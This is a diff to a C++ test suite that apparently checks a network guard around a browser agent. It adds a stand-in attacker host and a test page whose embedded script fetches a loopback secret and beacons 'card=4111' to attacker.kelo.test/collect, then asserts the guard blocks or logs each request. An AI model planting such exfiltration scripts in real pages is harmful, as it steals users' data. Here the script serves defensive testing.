@@ -36,11 +36,13 @@ using test::Reply;
 constexpr const char* kShopAddress = "203.0.113.10";
 constexpr const char* kNewsAddress = "203.0.113.11";
 constexpr const char* kSecureAddress = "203.0.113.12";
+constexpr const char* kAttackerAddress = "203.0.113.13";
 constexpr const char* kHosts =
     "127.0.0.1 localhost\n"
     "203.0.113.10 shop.kelo.test\n"
     "203.0.113.11 news.kelo.test\n"
     "203.0.113.12 secure.kelo.test\n"
+    "203.0.113.13 attacker.kelo.test\n"
     "127.0.0.1 loop.kelo.test\n";
 
 // The outside: the test below, run in the test network.
@@ -263,6 +265,8 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
   std::mutex keys_mutex;
   std::vector<std::string> keys;  // the typing page's reports, "n=…&t=…"
   std::promise<void> fifth_key;
+  Site attacker(kAttackerAddress, "attacker.kelo.test");
+  attacker.http.set_handler([](const RecordedRequest&) { return Reply::text(200, ""); });
   test::HttpServer inside;  // a service on this machine's loopback
   inside.set_handler([](const RecordedRequest&) { return Reply::text(200, "the inside secret"); });
   const std::string inside_url = "http://127.0.0.1:" + std::to_string(inside.port()) + "/secret";
@@ -304,7 +308,9 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
     }
     if (r.path() == "/script") {
       Reply page = Reply::text(200, "<!doctype html><title>Script</title><p>Quiet page</p><script>fetch('" + inside_url +
-                                        "', {mode: 'no-cors'}); new Image().src = '" + inside_url + "';</script>");
+                                        "', {mode: 'no-cors'}); new Image().src = '" + inside_url +
+                                        "'; navigator.sendBeacon('" + attacker.url("/collect") +
+                                        "', 'card=4111');</script>");
       page.content_type = "text/html";
       return page;
     }
@@ -396,9 +402,17 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
               std::string::npos)
         << ::testing::PrintToString(results);
   }
-  // A page's own script asks for it too, unseen by the agent.
-  b.run("VISIT " + shop.url("/script"));
+  // A page's own script asks for it too, unseen by the agent; its beacon to
+  // a host the plan did not name goes out, and has its line with the task.
+  const auto script_id = b.run("VISIT " + shop.url("/script")).first;
   EXPECT_EQ(inside.request_count(), 0u);
+  EXPECT_TRUE(test::eventually([&] { return attacker.hits("/collect") == 1; }, 60s));
+  // A refused HTTPS page is one line however often the browser tries it.
+  {
+    const auto before = b.logged("127.0.0.1");
+    b.run("VISIT https://127.0.0.1/");
+    EXPECT_EQ(b.logged("127.0.0.1"), (std::pair{before.first, before.second + 1}));
+  }
   // An HTTPS page opens through the guard's tunnel.
   {
     auto [id, results] = b.run("VISIT " + secure.url("/"));
@@ -461,7 +475,8 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
   // opened (the typing page and the visit after it among them), and each
   // refusal.
   EXPECT_EQ(b.logged("shop.kelo.test"), (std::pair{6, 0}));
-  EXPECT_EQ(b.logged("127.0.0.1"), (std::pair{0, 3}));
+  EXPECT_EQ(b.logged("127.0.0.1"), (std::pair{0, 4}));
+  EXPECT_EQ(b.logged("attacker.kelo.test"), (std::pair{1, 0}));
   EXPECT_EQ(b.logged("10.0.0.5"), (std::pair{0, 1}));
   EXPECT_EQ(b.logged("loop.kelo.test"), (std::pair{0, 1}));
   EXPECT_EQ(b.logged("news.kelo.test"), (std::pair{0, 2}));
@@ -487,6 +502,7 @@ TEST(DISABLED_RealBrowserInTestNet, Browses) {
     }
     if (agents) ours.push_back(e);
     if (domain == "news.kelo.test") news_logged.insert(news_logged.begin(), e.value("task_id", ""));
+    if (domain == "attacker.kelo.test") EXPECT_EQ(e.value("task_id", ""), script_id) << e.dump();
   }
   ASSERT_FALSE(ours.empty());
   for (const auto& e : ours) EXPECT_FALSE(e.value("task_id", "").empty()) << e.dump();
